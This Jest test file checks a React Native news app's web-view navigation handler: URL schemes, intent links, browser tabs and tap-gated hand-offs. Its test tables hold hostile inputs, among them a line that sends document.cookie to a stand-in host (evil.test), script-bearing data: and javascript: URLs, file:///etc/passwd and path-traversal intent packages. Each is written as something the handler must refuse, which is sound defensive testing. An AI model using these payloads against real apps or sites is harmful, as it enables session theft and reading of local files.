/** @jest-environment ./test/environments/react-native.js */
import * as fc from 'fast-check';

import { unhandledRejections } from '../../../test/unhandledrejections';
import type { NavigationRequest } from '../../platform/webview';
import { createSiteRule } from '../../utils/siterule';
import { createNavigationHandler, createReaderTaps, type TapAllowance } from './navigationhandler';
import { REDIRECT_WINDOW_MS, UPGRADES_PER_WINDOW } from '../../rules/navigationmemory';
import type { Refusal } from '../../rules/navigationstep';
import { MAX_HANDOFF_LENGTH } from '../../rules/navigationpolicy';
import { ALLOWANCE_MS, SAME_TAP_MS } from '../../rules/readertap';

type Request = Omit<NavigationRequest, 'url'>;

/** The reader's tap in the page itself, as Android reports it. */
const TAPPED: Request = { isTopFrame: true, hasGesture: true };

/** Every request comes under a fresh tap of the reader, unless a test feeds a real record of taps. */
const ALWAYS_TAPPED: TapAllowance = { available: () => true, spend: () => undefined };

/** A handler over fake system services that records every request made of them, in order. */
function harness(
  openable: string[] = [],
  failures: { can?: string; open?: string; tab?: string } = {},
  withController = true,
  readerTaps: (now: () => number) => TapAllowance = () => ALWAYS_TAPPED,
) {
  const calls: string[] = [];
  const lines: string[] = [];
  const debugLines: string[] = [];
  const refusals: Refusal[] = [];
  // The clock the budgets and windows run on; tests move it.
  const clock = { now: 1_000_000 };
  // Each tab stays up until the test closes it, as on iOS.
  const openTabs: (() => void)[] = [];
  const controller = {
    reload: jest.fn(),
    loadUrl: jest.fn((url: string) => void calls.push(`load ${url}`)),
    runScript: jest.fn(),
    spendReaderTap: jest.fn(),
  };
  const taps = readerTaps(() => clock.now);
  const handler = createNavigationHandler({
    taps,
    openIfSupported: async (url) => {
      calls.push(`can ${url}`);
      if (url === failures.can) throw new Error('canOpenURL failed');
      if (!openable.includes(url)) return false;
      calls.push(`open ${url}`);
      if (url === failures.open) throw new Error(`No Activity found to handle ${url}`);
      return true;
    },
    openBrowserTab: (url) => {
      calls.push(`tab ${url}`);
      if (url === failures.tab) return Promise.reject(new Error('no browser'));
      return new Promise((resolve) => void openTabs.push(resolve));
    },
    site: createSiteRule('example.com', []),
    log: (line) => void lines.push(line),
    debugLog: (line) => void debugLines.push(line),
    now: () => clock.now,
    shownPage: () => 'https://news.example.com/front',
    refused: (refusal) => void refusals.push(refusal),
  });
  const view = withController ? controller : null;
  return {
    handler: {
      onShouldStartLoad: (url: string, request: Request = TAPPED) =>
        handler.onShouldStartLoad({ url, ...request }, view),
      onOpenWindow: (url: string, hasGesture?: boolean) => handler.onOpenWindow(url, view, hasGesture),
      onDownload: (url: string, isTopFrame?: boolean) => handler.onDownload(url, isTopFrame),
      onPageFinished: () => handler.onPageFinished(),
    },
    raw: handler,
    taps,
    clock,
    calls,
    lines,
    debugLines,
    refusals,
    closeTabs: () => openTabs.splice(0).forEach((close) => close()),
  };
}

async function settle() {
  for (let i = 0; i < 5; i++) await new Promise((resolve) => setTimeout(resolve, 0));
}

const SITE = 'https://news.example.com/';
const ZXING = 'intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end';
const ZXING_STORE = 'https://play.google.com/store/apps/details?id=com.google.zxing.client.android';
const FALLBACK = 'intent://x#Intent;scheme=foo;S.browser_fallback_url=https%3A%2F%2Fnews.example.com%2Fapp;end';
const LONG_PATH = 'a'.repeat(100_000);
const BLOB = 'blob:https://news.example.com/6c1f0b8e-2f0e-4a5c-9d1e-3b7a2c4d5e6f';
// A "mail this article" link carrying a long excerpt, every character but letters encoded.
const MAIL_EXCERPT = `mailto:?subject=Storm&body=${encodeURIComponent('Storm warning, the river rises. '.repeat(1600))}`;

// [address, apps that take it, answer to the web view, requests in order, log lines]
const TABLE: [string, string[], boolean, string[], number][] = [
  // In-page schemes, any case: allowed at once, nothing asked.
  [SITE, [], true, [], 0],
  ['HTTPS://NEWS.EXAMPLE.COM/', [], true, [], 0],
  // The publisher's pages over plain http load as https; other sites' open in a browser tab.
  ['http://news.example.com/a?b=c#d', [], false, ['load https://news.example.com/a?b=c#d'], 0],
  ['HtTp://x.test', [], false, ['tab HtTp://x.test'], 0],
  ['https://other.test/story', [], false, ['tab https://other.test/story'], 0],
  ['chrome://settings', [], true, [], 0],
  // Pages the engine would show in place of the site's, with no way back: not in the top frame.
  ['data:text/html,<script>alert(1)</script>', [], false, [], 0],
  ['DATA:text/plain;base64,SGk=', [], false, [], 0],
  ['javascript:alert(document.cookie)', [], true, [], 0],
  ["javascript:fetch('https://evil.test/?c='+document.cookie)", [], true, [], 0],
  ['JavaScript:void(0)', [], true, [], 0],
  ['about:blank', [], false, [], 0],
  ['ABOUT:srcdoc', [], false, [], 0],
  [`https://news.example.com/${LONG_PATH}`, [], true, [], 0],
  [`data:text/plain,${LONG_PATH}`, [], false, [], 0],
  // A document the page generated itself shows in the top frame for the page's own origin only.
  [BLOB, [], true, [], 0],
  ['blob:https://ads.other.test/6c1f0b8e', [], false, [], 0],
  ['blob:null/6c1f0b8e', [], false, [], 0],
  // A PDF stays with the session (Android downloads it, iOS shows it under the app's way back); a
  // bare image, with nothing of the site around it, opens in a tab over the page.
  ['https://news.example.com/reports/2026.pdf', [], true, [], 0],
  ['https://news.example.com/img/map.JPG?w=2000', [], false, ['tab https://news.example.com/img/map.JPG?w=2000'], 0],
  // Other schemes: held back, asked of the system, opened outside or left to the web view.
  [
    'mailto:desk@news.example.com',
    ['mailto:desk@news.example.com'],
    false,
    ['can mailto:desk@news.example.com', 'open mailto:desk@news.example.com'],
    0,
  ],
  ['tel:+441234567', ['tel:+441234567'], false, ['can tel:+441234567', 'open tel:+441234567'], 0],
  ['MAILTO:x@y.test', ['MAILTO:x@y.test'], false, ['can MAILTO:x@y.test', 'open MAILTO:x@y.test'], 0],
  [
    'whatsapp://send?text=hi',
    ['whatsapp://send?text=hi'],
    false,
    ['can whatsapp://send?text=hi', 'open whatsapp://send?text=hi'],
    0,
  ],
  ['geo:0,0?q=x', ['geo:0,0?q=x'], false, ['can geo:0,0?q=x', 'open geo:0,0?q=x'], 0],
  [
    'market://details?id=com.x.y',
    ['market://details?id=com.x.y'],
    false,
    ['can market://details?id=com.x.y', 'open market://details?id=com.x.y'],
    0,
  ],
  [MAIL_EXCERPT, [MAIL_EXCERPT], false, [`can ${MAIL_EXCERPT}`, `open ${MAIL_EXCERPT}`], 0],
  // No app takes it: the engine could only show its "unknown scheme" page, so the page stays.
  ['sms:123', [], false, ['can sms:123'], 1],
  ['unknown-scheme:foo', [], false, ['can unknown-scheme:foo'], 1],
  ['fb://profile/1', [], false, ['can fb://profile/1'], 1],
  ['x-y.z+a:foo', [], false, ['can x-y.z+a:foo'], 1],
  // Intent links: the scheme form, then a web fallback in the web view, then the store listing.
  [ZXING, ['zxing://scan/'], false, ['can zxing://scan/', 'open zxing://scan/'], 0],
  [ZXING, [ZXING_STORE], false, ['can zxing://scan/', `can ${ZXING_STORE}`, `open ${ZXING_STORE}`], 0],
  [FALLBACK, [], false, ['can foo://x', 'load https://news.example.com/app'], 0],
  // A fallback on another site opens in a browser tab, as the reader's link to it would.
  [FALLBACK.replace('news.example.com', 'weather.test'), [], false, ['can foo://x', 'tab https://weather.test/app'], 0],
  [
    FALLBACK.replace('https%3A%2F%2Fnews.example.com%2Fapp', 'javascript%3Aalert(1)').replace(
      ';end',
      ';package=com.a.b;end',
    ),
    ['https://play.google.com/store/apps/details?id=com.a.b'],
    false,
    [
      'can foo://x',
      'can https://play.google.com/store/apps/details?id=com.a.b',
      'open https://play.google.com/store/apps/details?id=com.a.b',
    ],
    0,
  ],
  [
    'intent://x#Intent;scheme=foo;S.browser_fallback_url=%E0%A4%A;package=com.a.b;end',
    [],
    false,
    ['can foo://x', 'can https://play.google.com/store/apps/details?id=com.a.b'],
    1,
  ],
  [
    'intent://news.example.com/a#Intent;scheme=https;package=com.android.chrome;end',
    ['https://news.example.com/a'],
    false,
    ['can https://news.example.com/a', 'open https://news.example.com/a'],
    0,
  ],
  ['INTENT://x#Intent;scheme=foo;end', [], false, ['can foo://x'], 1],
  ['intent://x#Intent;end', [], false, [], 1],
  ['intent://host/path', [], false, [], 1],
  ['intent:#Intent;component=com.a/.B;action=android.intent.action.CALL;end', [], false, [], 1],
  ['intent://%0aalert(1)#Intent;scheme=javascript;end', [], false, [], 1],
  ['intent://x#Intent;scheme=file;S.browser_fallback_url=file%3A%2F%2F%2Fetc%2Fpasswd;end', [], false, [], 1],
  ['intent://x#Intent;scheme=intent;end', [], false, [], 1],
  ['intent://x#Intent;package=../../evil;end', [], false, [], 1],
  ['intent://x#Intent;package=com.a&id=evil;end', [], false, [], 1],
  ['intent://x#Intent;package=nodots;end', [], false, [], 1],
  // On this phone (another app's stored content, files, an app's own screens): refused with one
  // line, whatever apps would take them.
  ['file:///etc/passwd', ['file:///etc/passwd'], false, [], 1],
  ['FILE:///sdcard/x', [], false, [], 1],
  ['content://com.android.contacts/contacts', ['content://com.android.contacts/contacts'], false, [], 1],
  ['Content://media/external/images/media/1', [], false, [], 1],
  ['android-app://com.example.bank/https/example.com/pay', [], false, [], 1],
  [
    'intent://media/external/1#Intent;scheme=content;package=com.a.b;end',
    [],
    false,
    [`can ${'https://play.google.com/store/apps/details?id=com.a.b'}`],
    1,
  ],
  ['intent://com.example.bank/x#Intent;scheme=android-app;end', [], false, [], 1],
  // Nothing to work with: held back, nothing asked.
  ['', [], false, [], 0],
  ['   ', [], false, [], 0],
  ['//news.example.com/x', [], false, [], 0],
  [':foo', [], false, [], 0],
  ['1abc:foo', [], false, [], 0],
  ['\u0000javascript:alert(1)', [], false, [], 0],
  // Longer than the system can carry: refused with one line.
  [`tel:${'1'.repeat(MAX_HANDOFF_LENGTH)}`, [`tel:${'1'.repeat(MAX_HANDOFF_LENGTH)}`], false, [], 1],
  [`intent://x#Intent;scheme=foo;package=com.a.b;S.x=${LONG_PATH.repeat(2)};end`, [], false, [], 1],
];

describe('navigation policy', () => {
  it.each(TABLE)('%#: %s', async (url, openable, answer, requests, logLines) => {
    const { handler, calls, lines } = harness(openable);
    expect(handler.onShouldStartLoad(url)).toBe(answer);
    await settle();
    expect(calls).toEqual(requests);
    expect(lines).toHaveLength(logLines);
  });

  it('frames keep their own generated, about: and data: documents; the top frame tells of refusing them', () => {
    const { handler, calls, refusals } = harness();
    for (const url of [BLOB, 'blob:https://ads.other.test/1', 'about:srcdoc', 'data:text/html,<p>ad</p>']) {
      expect(handler.onShouldStartLoad(url, { isTopFrame: false, hasGesture: false })).toBe(true);
    }
    expect(handler.onShouldStartLoad('about:blank')).toBe(false);
    expect(handler.onShouldStartLoad(BLOB)).toBe(true);
    expect(calls).toEqual([]);
    expect(refusals).toEqual([{ url: 'about:blank', tabUrl: null, fails: false }]);
  });

  it('refuses an address on this phone with one line naming only its scheme; new windows and frames drop it', async () => {
    const { handler, calls, lines, debugLines } = harness(['content://com.android.contacts/contacts/7']);
    expect(handler.onShouldStartLoad('content://com.android.contacts/contacts/7')).toBe(false);
    handler.onOpenWindow('file:///data/data/com.example/secret.db');
    expect(handler.onShouldStartLoad('android-app://com.example/x', { isTopFrame: false, hasGesture: true })).toBe(
      false,
    );
    await settle();
    expect(calls).toEqual([]);
    expect(lines).toEqual(['Address on this phone refused (content:)']);
    // A new window and a frame never hand anything off: one debug line each.
    expect(debugLines).toHaveLength(2);
  });

  it.each([
    ['open', { open: 'tel:1' }, ['can tel:1', 'open tel:1']],
    ['can', { can: 'tel:1' }, ['can tel:1']],
  ])('a failing %s request ends as one log line and the page stays', async (_name, failures, requests) => {
    const { handler, calls, lines } = harness(['tel:1'], failures);
    expect(handler.onShouldStartLoad('tel:1')).toBe(false);
    await settle();
    expect(calls).toEqual(requests);
    expect(lines).toEqual([expect.stringMatching(/^Could not open tel:: /)]);
  });

  it('an intent whose scheme form fails to open moves on to the store listing', async () => {
    const { handler, calls, lines } = harness(['zxing://scan/', ZXING_STORE], { open: 'zxing://scan/' });
    handler.onShouldStartLoad(ZXING);
    await settle();
    expect(calls).toEqual(['can zxing://scan/', 'open zxing://scan/', `can ${ZXING_STORE}`, `open ${ZXING_STORE}`]);
    expect(lines).toHaveLength(1);
  });

  // window.open and target=_blank: the site's pages load in the one web view, other sites' open
  // in a browser tab, anything else goes nowhere (one debug line).
  it.each<[string, boolean | undefined, string[], number]>([
    ['https://news.example.com/live', undefined, ['load https://news.example.com/live'], 0],
    ['https://video.news.example.com/live', true, ['load https://video.news.example.com/live'], 0],
    ['http://news.example.com/live', true, ['load https://news.example.com/live'], 0],
    ['HTTP://other.test/x', undefined, ['tab HTTP://other.test/x'], 0],
    ['https://other.test/x', true, ['tab https://other.test/x'], 0],
    // Android says no tap opened it: an advert's pop-up, whatever its address.
    ['https://other.test/x', false, [], 1],
    ['https://news.example.com/live', false, [], 1],
    ['about:blank', undefined, [], 1],
    ['', undefined, [], 1],
    ['javascript:alert(1)', true, [], 1],
    ['data:text/html,hi', true, [], 1],
    ['mailto:a@b.test', true, [], 1],
    ['market://details?id=com.x.y', true, [], 1],
    ['foo:bar', true, [], 1],
    [BLOB, true, [], 1],
    [FALLBACK, true, [], 1],
  ])('new window %s (gesture %p)', async (url, hasGesture, requests, debugCount) => {
    const { handler, calls, debugLines } = harness(['mailto:a@b.test', 'market://details?id=com.x.y']);
    handler.onOpenWindow(url, hasGesture);
    await settle();
    expect(calls).toEqual(requests);
    expect(debugLines).toHaveLength(debugCount);
  });

  it('never throws and never rejects, whatever the page sends', async () => {
    const address = fc.oneof(
      fc.string(),
      fc.webUrl(),
      fc.string().map((s) => `intent:${s}`),
      fc.string().map((s) => `intent://${s}#Intent;${s};end`),
      fc.tuple(fc.string(), fc.string()).map(([a, b]) => `${a}:${b}`),
    );
    await fc.assert(
      fc.asyncProperty(address, fc.boolean(), async (url, opens) => {
        const { handler } = harness(opens ? [url] : [], { open: url });
        expect(typeof handler.onShouldStartLoad(url)).toBe('boolean');
        handler.onOpenWindow(url);
        await settle();
      }),
      { numRuns: 200 },
    );
    expect(unhandledRejections()).toEqual([]);
  });
});

describe('who may send the reader elsewhere', () => {
  const MARKET = 'market://details?id=com.x.y';
  const MAIL = 'mailto:desk@news.example.com';
  const UNKNOWN = 'unknown-scheme:foo';
  const OPENABLE = [MARKET, MAIL, 'foo://x'];
  const ANDROID_FRAME: Request = { isTopFrame: false, hasGesture: true };
  const IOS_FRAME: Request = { isTopFrame: false, navigationType: 'click' };
  const ANDROID_UNTAPPED: Request = { isTopFrame: true, hasGesture: false };
  const IOS_CLICK: Request = { isTopFrame: true, navigationType: 'click' };
  const IOS_FORM: Request = { isTopFrame: true, navigationType: 'formsubmit' };

  // [platform, address, request, answer, requests in order, debug lines]
  it.each<[string, string, Request, boolean, string[], number]>([
    // A frame of the page (an advertiser's) never hands off and never loads over the page, even
    // when the reader's touch is on it; its web addresses load as before.
    ['android', MARKET, ANDROID_FRAME, false, [], 1],
    ['android', MAIL, ANDROID_FRAME, false, [], 1],
    ['android', FALLBACK, ANDROID_FRAME, false, [], 1],
    ['android', UNKNOWN, ANDROID_FRAME, false, [], 1],
    ['android', 'https://ads.test/frame', ANDROID_FRAME, true, [], 0],
    ['android', 'about:blank', { isTopFrame: false, hasGesture: false }, true, [], 0],
    ['ios', MARKET, IOS_FRAME, false, [], 1],
    ['ios', MAIL, IOS_FRAME, false, [], 1],
    ['ios', FALLBACK, IOS_FRAME, false, [], 1],
    ['ios', UNKNOWN, IOS_FRAME, false, [], 1],
    ['ios', 'https://ads.test/frame', { isTopFrame: false, navigationType: 'other' }, true, [], 0],
    // The page itself: Android says whether the reader's touch started it.
    ['android', MARKET, TAPPED, false, [`can ${MARKET}`, `open ${MARKET}`], 0],
    ['android', MARKET, ANDROID_UNTAPPED, false, [], 1],
    ['android', FALLBACK, TAPPED, false, ['can foo://x', `open foo://x`], 0],
    ['android', FALLBACK, ANDROID_UNTAPPED, false, [], 1],
    ['android', 'https://news.example.com/next', ANDROID_UNTAPPED, true, [], 0],
    // iOS says what kind of navigation it is: a followed link or a sent form is the reader's.
    ['ios', MARKET, IOS_CLICK, false, [`can ${MARKET}`, `open ${MARKET}`], 0],
    ['ios', MAIL, IOS_FORM, false, [`can ${MAIL}`, `open ${MAIL}`], 0],
    ['ios', UNKNOWN, IOS_CLICK, false, [`can ${UNKNOWN}`], 0],
  ])('%s: %s from %j', async (_platform, url, request, answer, requests, debugCount) => {
    const { handler, calls, debugLines } = harness(OPENABLE);
    expect(handler.onShouldStartLoad(url, request)).toBe(answer);
    await settle();
    expect(calls).toEqual(requests);
    expect(debugLines).toHaveLength(debugCount);
  });

  it('Android: a page acting on its own never hands off, however often it tries', async () => {
    const { handler, calls } = harness(OPENABLE);
    for (let i = 0; i < 3; i++) {
      expect(handler.onShouldStartLoad(MARKET, ANDROID_UNTAPPED)).toBe(false);
    }
    await settle();
    expect(calls).toEqual([]);
  });

  it.each<[string, boolean, string[], number]>([
    ['https://news.example.com/files/report.pdf', true, ['can https://news.example.com/files/report.pdf'], 0],
    ['data:application/pdf;base64,JVBERi0=', true, [], 1],
    ['blob:https://news.example.com/1', true, [], 1],
    // A frame's file: the site's hidden download frame's goes on, an advert's goes nowhere.
    ['https://news.example.com/files/report.pdf', false, ['can https://news.example.com/files/report.pdf'], 0],
    ['https://ads.other.test/prize.pdf', false, [], 0],
  ])(
    'iOS download %s (top frame: %s) goes to the browser only as a web address of its place',
    async (url, isTopFrame, requests, debugCount) => {
      const { handler, calls, debugLines } = harness();
      handler.onDownload(url, isTopFrame);
      await settle();
      expect(calls).toEqual(requests);
      expect(debugLines).toHaveLength(debugCount);
    },
  );
});

describe('only a tap the app saw lets something leave the page, one per tap', () => {
  const OTHER = 'https://other.test/story';
  const STORE = 'itms-apps://apps.apple.com/app/id1';
  const IOS_CLICK: Request = { isTopFrame: true, navigationType: 'click' };
  const IOS_OTHER: Request = { isTopFrame: true, navigationType: 'other' };

  /** A handler whose taps are only those the test makes, on its clock. */
  function tapped(openable: string[] = []) {
    const h = harness(openable, {}, true, createReaderTaps);
    const tap = () => {
      h.clock.now += SAME_TAP_MS;
      (h.taps as ReturnType<typeof createReaderTaps>).touch({ kind: 'nativeTap' });
    };
    const opened = () => h.calls.filter((call) => call.startsWith('open ') || call.startsWith('tab ')).length;
    return { ...h, tap, opened };
  }

  it('a page clicking its own links (iOS "click") opens nothing without a tap: no tabs, no hand-offs', async () => {
    const { handler, clock, closeTabs, opened } = tapped([STORE]);
    for (let i = 0; i < 60; i++) {
      handler.onShouldStartLoad(`${OTHER}?${i}`, IOS_CLICK);
      handler.onShouldStartLoad(STORE, IOS_CLICK);
      handler.onShouldStartLoad(STORE, { isTopFrame: true, navigationType: 'formsubmit' });
      handler.onOpenWindow(`${OTHER}?window=${i}`);
      handler.onDownload('https://news.example.com/a.pdf');
      clock.now += 1000;
      closeTabs();
      await settle();
    }
    expect(opened()).toBe(0);
  });

  // [what comes within the allowance after one tap, what opens]
  it.each<[string, [string, Request][], string[]]>([
    [
      'ten store hand-offs (iOS)',
      Array.from({ length: 10 }, () => [STORE, IOS_CLICK] as [string, Request]),
      [`can ${STORE}`, `open ${STORE}`],
    ],
    [
      'script after script (Android, each with the engine’s gesture)',
      Array.from({ length: 5 }, (_, i) => [`${OTHER}?${i}`, TAPPED] as [string, Request]),
      [`tab ${OTHER}?0`],
    ],
    // A link of the site that redirects on to another site: the site's own page needs no tap,
    // the other site's tab spends it.
    [
      'the site’s redirector, then another site',
      [
        ['https://news.example.com/go/1', IOS_CLICK],
        [OTHER, IOS_OTHER],
        [`${OTHER}?again`, IOS_OTHER],
      ],
      [`tab ${OTHER}`],
    ],
    // The engine says no gesture started it: the tap is not spent on it.
    [
      'a script the engine disowns, then the reader’s link',
      [
        [STORE, { isTopFrame: true, hasGesture: false }],
        [OTHER, TAPPED],
      ],
      [`tab ${OTHER}`],
    ],
  ])('one tap, then %s: one opens', async (_name, requests, calls) => {
    const h = tapped([STORE]);
    h.tap();
    for (const [url, request] of requests) {
      h.handler.onShouldStartLoad(url, request);
      h.clock.now += 100;
    }
    await settle();
    expect(h.calls).toEqual(calls);
  });

  it('a tap lasts its allowance; each tap gives one more', async () => {
    const { handler, clock, tap, closeTabs, opened } = tapped([STORE]);
    tap();
    clock.now += ALLOWANCE_MS + 1;
    handler.onShouldStartLoad(STORE, IOS_CLICK);
    await settle();
    expect(opened()).toBe(0);
    for (let i = 0; i < 3; i++) {
      tap();
      clock.now += ALLOWANCE_MS - SAME_TAP_MS;
      handler.onShouldStartLoad(STORE, IOS_CLICK);
      handler.onDownload('https://news.example.com/a.pdf');
      await settle();
      closeTabs();
    }
    expect(opened()).toBe(3);
  });

  it('after a tab closes, the next needs a new tap', async () => {
    const { handler, tap, closeTabs, calls } = tapped();
    tap();
    handler.onShouldStartLoad(OTHER, IOS_CLICK);
    // The reader taps again before the tab is up.
    tap();
    await settle();
    closeTabs();
    await settle();
    handler.onShouldStartLoad(`${OTHER}?after-close`, IOS_CLICK);
    handler.onOpenWindow(`${OTHER}?window`);
    await settle();
    expect(calls).toEqual([`tab ${OTHER}`]);
    tap();
    handler.onOpenWindow(`${OTHER}?window`);
    await settle();
    expect(calls).toEqual([`tab ${OTHER}`, `tab ${OTHER}?window`]);
  });

  it('an intent’s fallback page opens under the tap its hand-off spent', async () => {
    const { handler, tap, calls } = tapped();
    tap();
    // No app takes foo:, so the reader's tap takes them to the fallback page, another site's.
    handler.onShouldStartLoad(
      'intent://x#Intent;scheme=foo;S.browser_fallback_url=https%3A%2F%2Fother.test%2Fapp;end',
      TAPPED,
    );
    await settle();
    expect(calls).toEqual(['can foo://x', 'tab https://other.test/app']);
  });
});

describe('links that leave the site', () => {
  const OTHER = 'https://other.test/story';
  const IOS_CLICK: Request = { isTopFrame: true, navigationType: 'click' };
  const IOS_OTHER: Request = { isTopFrame: true, navigationType: 'other' };

  // [platform, request, answer, requests, log lines]
  it.each<[string, Request, boolean, string[], number]>([
    ['android tap', TAPPED, false, [`tab ${OTHER}`], 0],
    ['android script', { isTopFrame: true, hasGesture: false }, false, [], 1],
    ['android frame', { isTopFrame: false, hasGesture: false }, true, [], 0],
    ['ios link', IOS_CLICK, false, [`tab ${OTHER}`], 0],
    ['ios form', { isTopFrame: true, navigationType: 'formsubmit' }, false, [`tab ${OTHER}`], 0],
    // Under the reader's tap, a script's move of the page (a button's handler) is the reader's.
    ['ios script', IOS_OTHER, false, [`tab ${OTHER}`], 0],
    ['ios frame', { isTopFrame: false, navigationType: 'click' }, true, [], 0],
    ['a build without the gesture report', { isTopFrame: true }, false, [`tab ${OTHER}`], 0],
  ])('another site from %s', async (_name, request, answer, requests, logLines) => {
    const { handler, calls, lines } = harness();
    expect(handler.onShouldStartLoad(OTHER, request)).toBe(answer);
    await settle();
    expect(calls).toEqual(requests);
    expect(lines).toHaveLength(logLines);
  });

  it('a page of the site that sends the reader back to http is not loaded round and round', async () => {
    const { handler, calls, lines, clock } = harness();
    const HTTP = 'http://news.example.com/archive';
    expect(handler.onShouldStartLoad(HTTP, IOS_CLICK)).toBe(false);
    expect(handler.onShouldStartLoad('https://news.example.com/archive', IOS_OTHER)).toBe(true);
    expect(handler.onShouldStartLoad(HTTP, IOS_OTHER)).toBe(false);
    expect(calls).toEqual(['load https://news.example.com/archive']);
    expect(lines).toEqual([expect.stringContaining('to plain http; not loaded')]);
    // Another day, another try.
    clock.now += REDIRECT_WINDOW_MS;
    handler.onShouldStartLoad(HTTP, IOS_CLICK);
    expect(calls).toEqual(['load https://news.example.com/archive', 'load https://news.example.com/archive']);
  });

  it('one browser tab at a time; a failing one is one log line', async () => {
    const { handler, calls, lines, debugLines, closeTabs } = harness([], { tab: 'https://broken.test/' });
    handler.onShouldStartLoad(OTHER);
    handler.onOpenWindow('https://second.test/');
    await settle();
    expect(calls).toEqual([`tab ${OTHER}`]);
    expect(debugLines).toHaveLength(1);
    closeTabs();
    await settle();
    handler.onShouldStartLoad('https://broken.test/');
    await settle();
    handler.onShouldStartLoad('https://third.test/');
    await settle();
    expect(calls).toEqual([`tab ${OTHER}`, 'tab https://broken.test/', 'tab https://third.test/']);
    expect(lines).toEqual([
      expect.stringMatching(/^Could not open a browser tab for https:\/\/broken\.test: no browser$/),
    ]);
  });

  it('pages bouncing over http, or one with a cache-busting query, run out of upgrades and end in the error view', () => {
    const { handler, calls, refusals, clock } = harness();
    const loads = () => calls.filter((call) => call.startsWith('load ')).length;
    for (let i = 0; i < 40; i++) {
      handler.onShouldStartLoad(`http://news.example.com/${i % 2 ? 'a' : 'b'}`, IOS_OTHER);
      clock.now += 200;
    }
    expect(loads()).toBe(2);
    for (let i = 0; i < 40; i++) {
      handler.onShouldStartLoad(`http://news.example.com/live?t=${clock.now}`, IOS_OTHER);
      clock.now += 200;
    }
    expect(loads()).toBeLessThanOrEqual(2 + Math.ceil((40 * 200) / REDIRECT_WINDOW_MS) * UPGRADES_PER_WINDOW);
    expect(refusals.length).toBeGreaterThan(0);
    expect(refusals.every((refusal) => refusal.fails)).toBe(true);
  });

  it('tells of a start sent to another site it refuses, with that page for a tab and a line for the setting', () => {
    const { handler, calls, refusals, debugLines } = harness([], {}, true, createReaderTaps);
    expect(handler.onShouldStartLoad('https://consent.other.test/ask?next=%2F', IOS_OTHER)).toBe(false);
    expect(calls).toEqual([]);
    expect(refusals).toEqual([
      {
        url: 'https://consent.other.test/ask?next=%2F',
        tabUrl: 'https://consent.other.test/ask?next=%2F',
        fails: false,
      },
    ]);
    expect(debugLines).toEqual([expect.stringMatching(/^consent\.other\.test .*NEWS_INTERNAL_HOSTS/)]);
  });

  it('tells of refused and handed-off top-frame navigations, never of frames or of its own upgrade', async () => {
    const { handler, refusals } = harness(['mailto:desk@news.example.com']);
    handler.onShouldStartLoad('http://news.example.com/a');
    handler.onShouldStartLoad('https://ads.other.test/', { isTopFrame: false, hasGesture: false });
    handler.onShouldStartLoad('fb://profile/1', { isTopFrame: false, hasGesture: false });
    expect(refusals).toEqual([]);
    handler.onShouldStartLoad('mailto:desk@news.example.com');
    handler.onShouldStartLoad('file:///etc/passwd');
    await settle();
    expect(refusals.map((refusal) => refusal.url)).toEqual(['mailto:desk@news.example.com', 'file:///etc/passwd']);
  });

  it('opens the error view’s page in a tab only for a web address', async () => {
    const { calls, raw } = harness();
    raw.openInTab('javascript:alert(1)');
    raw.openInTab('https://consent.other.test/ask');
    await settle();
    expect(calls).toEqual(['tab https://consent.other.test/ask']);
  });
});
